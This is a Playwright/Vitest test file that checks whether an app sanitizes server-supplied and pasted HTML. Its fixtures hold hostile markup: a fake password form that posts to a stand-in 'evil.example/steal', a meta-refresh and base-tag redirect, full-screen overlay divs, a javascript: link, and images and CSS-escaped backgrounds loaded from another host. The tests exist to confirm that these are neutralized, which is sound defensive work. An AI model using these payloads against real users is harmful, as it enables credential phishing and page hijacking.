import { describe, expect, it } from 'vitest'
import type { Locator, Page } from 'playwright-core'
import { PNG } from 'pngjs'
import { useBrowser, appUrl, signIn, PICTURE, frame, reached } from './helpers'

const browser = useBrowser()

const OUTSIDE = 'https://example.com/privacy'

// What a hostile server could answer for the privacy page.
const HOSTILE = `<!DOCTYPE html><html><head>
<meta http-equiv="refresh" content="0;url=https://evil.example/">
<base href="https://evil.example/">
<style>#app, .title-bar { display: none !important }</style>
</head><body>
<h2>隐私政策</h2>
<form action="https://evil.example/steal" method="post"><p>请重新输入密码</p><input type="password" name="pw"><button type="submit">提交</button></form>
<form action="/"><button type="submit">刷新</button></form>
<div class="cover" style="position: fixed; inset: 0; z-index: 2147483647; background: rgb(204, 0, 0)">遮罩</div>
<div class="van-overlay" style="display: block">遮罩</div>
<div style="transform: translateY(-300px) scale(20); background: rgb(204, 0, 0)">遮罩</div>
<div style="outline: 100vmax solid rgb(204, 0, 0)">描边</div>
<div style="box-shadow: 0 0 0 100vmax rgb(204, 0, 0)">阴影</div>
<p style="color: rgb(0, 128, 0); text-align: center"><b>粗体</b> <a href="${OUTSIDE}" target="_top">外部链接</a></p>
<p><a href="javascript:location.assign('https://evil.example/')">脚本链接</a> <a href="/pages/index/login">站内链接</a></p>
</body></html>`

/** Signs the demo manager in and opens the privacy page the way a user does: "我的" menu, 关于我们, 隐私政策. */
async function openPrivacy(page: Page) {
  await page.goto(appUrl)
  await signIn(page, '13800000001', '123456')
  await page.locator('[data-page="pages/home/home"] .home-menu__about').click()
  await page.locator('[data-page="pages/home/about/about"] .van-cell', { hasText: '隐私政策' }).click()
  const privacy = page.locator('[data-page="pages/home/about/info"] .privacy')
  await privacy.locator('h2').waitFor()
  return privacy
}

/** What is drawn at the middle of the element the selector names: itself or a part of it, or something covering it. */
const topmostAt = (page: Page, selector: string) =>
  page.evaluate((selector) => {
    const target = document.querySelector(selector)
    if (!target) return 'missing'
    const box = target.getBoundingClientRect()
    const drawn = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2)
    return drawn && target.contains(drawn) ? 'itself' : (drawn?.outerHTML.slice(0, 80) ?? 'nothing')
  }, selector)

/** How many red pixels of the hostile markup are drawn outside the box of the server text. */
async function redOutside(page: Page, privacy: Locator) {
  const box = (await privacy.boundingBox())!
  const shot = PNG.sync.read(await page.screenshot())
  const scale = shot.width / page.viewportSize()!.width
  let red = 0
  for (let y = 0; y < shot.height; y++) {
    for (let x = 0; x < shot.width; x++) {
      const inside = x >= box.x * scale && x < (box.x + box.width) * scale && y >= box.y * scale && y < (box.y + box.height) * scale
      const at = (y * shot.width + x) * 4
      if (!inside && shot.data[at] > 180 && shot.data[at + 1] < 40 && shot.data[at + 2] < 40) red++
    }
  }
  return red
}

describe('server HTML in Chromium', () => {
  it('shows a hostile privacy page as text and pictures: no form, nothing over the app, no link moving it', async () => {
    const page = await browser.newPage()
    await page.route('**/yinsi.html', (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: HOSTILE }))
    await page.context().route(`${OUTSIDE}*`, (route) => route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }))
    const privacy = await openPrivacy(page)
    const url = page.url()

    expect(await privacy.locator('form, input, button, select, textarea, style, meta, base').count()).toBe(0)
    expect(await privacy.innerText()).toContain('请重新输入密码')
    expect(await page.evaluate(() => document.baseURI)).toBe(url)
    // The formatting stays.
    expect(await privacy.locator('p', { hasText: '粗体' }).evaluate((p) => [getComputedStyle(p).color, getComputedStyle(p).textAlign])).toEqual(['rgb(0, 128, 0)', 'center'])

    // The title bar is neither covered nor hidden, and nothing is drawn beside the text's own box.
    expect(await topmostAt(page, '[data-page="pages/home/about/info"] .title-bar')).toBe('itself')
    expect(await redOutside(page, privacy)).toBe(0)
    expect(await privacy.evaluate((root) => [...root.querySelectorAll('*')].map((e) => getComputedStyle(e).position).filter((p) => p !== 'static'))).toEqual([])

    // A web link opens a window of its own that cannot reach back; the others stay text. The app stays where it is.
    const [outside] = await Promise.all([page.context().waitForEvent('page'), privacy.locator('a', { hasText: '外部链接' }).click()])
    await outside.waitForLoadState()
    expect(outside.url()).toBe(OUTSIDE)
    expect(await outside.evaluate(() => window.opener)).toBeNull()
    await outside.close()
    await privacy.locator('a', { hasText: '脚本链接' }).click()
    await privacy.locator('a', { hasText: '站内链接' }).click()
    expect(page.url()).toBe(url)
    expect(await page.locator('[data-page="pages/home/about/info"]').isVisible()).toBe(true)
    await page.close()
  })
})

// What a colleague could write into a daily report or a contract body: a picture and a background from a host
// of theirs, and a picture on the server given by a relative address.
const ELSEWHERE = 'http://evil.example'
const WRITTEN = `<p style="color: rgb(0, 128, 0); background-image: url(${ELSEWHERE}/bg.png)">条款</p>
<div style="background: \\75rl(${ELSEWHERE}/escaped.png)">转义</div><img src="${ELSEWHERE}/a.png" alt="外图"><img src="uploads/seal.png" alt="站内图">`

describe('pictures and backgrounds in Chromium', () => {
  /** Answers every picture, counting those asked of another host and of the server's own uploads. */
  async function watch(page: Page) {
    const elsewhere: string[] = []
    const served: string[] = []
    await page.context().route(`${ELSEWHERE}/**`, (route) => (elsewhere.push(route.request().url()), route.fulfill({ contentType: 'image/png', body: PICTURE })))
    await page.route('**/uploads/seal.png', (route) => (served.push(route.request().url()), route.fulfill({ contentType: 'image/png', body: PICTURE })))
    return { elsewhere, served }
  }
  /** Lets the pictures and backgrounds of what was drawn be asked for. */
  const settle = (page: Page) => page.evaluate(() => new Promise((done) => setTimeout(done, 500)))

  it('loads nothing from another host for a daily report or a pasted contract body; the server\'s own picture shows', async () => {
    const page = await browser.newPage()
    const seen = await watch(page)
    await page.route('**/index.php/api/work/getDayWorkList', (route) =>
      route.fulfill({ json: { code: 1, info: 'ok', data: [{ day: '2026-12-26', name: '李四', over: WRITTEN, undone: '', plan: '' }] } }))
    await page.goto(appUrl)
    await signIn(page, '13800000001', '123456')
    await reached(page, 'pages/home/home')

    await page.evaluate(() => (window as any).__corvane.host.navigateTo('/pages/work/workDay/index'))
    const report = frame(page, 'pages/work/workDay/index').locator('.day-report__text').first()
    await expect.poll(() => report.innerText()).toContain('条款')
    await expect.poll(() => report.locator('img[alt="站内图"]').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(1)
    expect(await report.locator('p').evaluate((p) => getComputedStyle(p).color)).toBe('rgb(0, 128, 0)')
    await settle(page)
    expect(seen.elsewhere).toEqual([])
    expect(seen.served).toEqual([new URL('uploads/seal.png', appUrl).href])

    await page.evaluate(() => (window as any).__corvane.host.navigateTo('/pages/com/contract/temp/content'))
    const area = frame(page, 'pages/com/contract/temp/content').locator('.rich-editor__area')
    await area.click()
    await area.evaluate((el, html) => {
      const data = new DataTransfer()
      data.setData('text/html', html)
      el.dispatchEvent(new ClipboardEvent('paste', { clipboardData: data, bubbles: true, cancelable: true }))
    }, WRITTEN)
    await expect.poll(() => area.innerText()).toContain('条款')
    await settle(page)
    expect(await area.innerHTML()).not.toContain(ELSEWHERE)
    expect(seen.elsewhere).toEqual([])
    await page.close()
  })

  it('keeps the web pictures of server HTML, but no background it names', async () => {
    const page = await browser.newPage()
    const seen = await watch(page)
    await page.route('**/yinsi.html', (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: `<h2>隐私政策</h2>${WRITTEN}` }))
    const privacy = await openPrivacy(page)
    await expect.poll(() => privacy.locator('img[alt="外图"]').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(1)
    await settle(page)
    expect(seen.elsewhere).toEqual([`${ELSEWHERE}/a.png`])
    await page.close()
  })
})

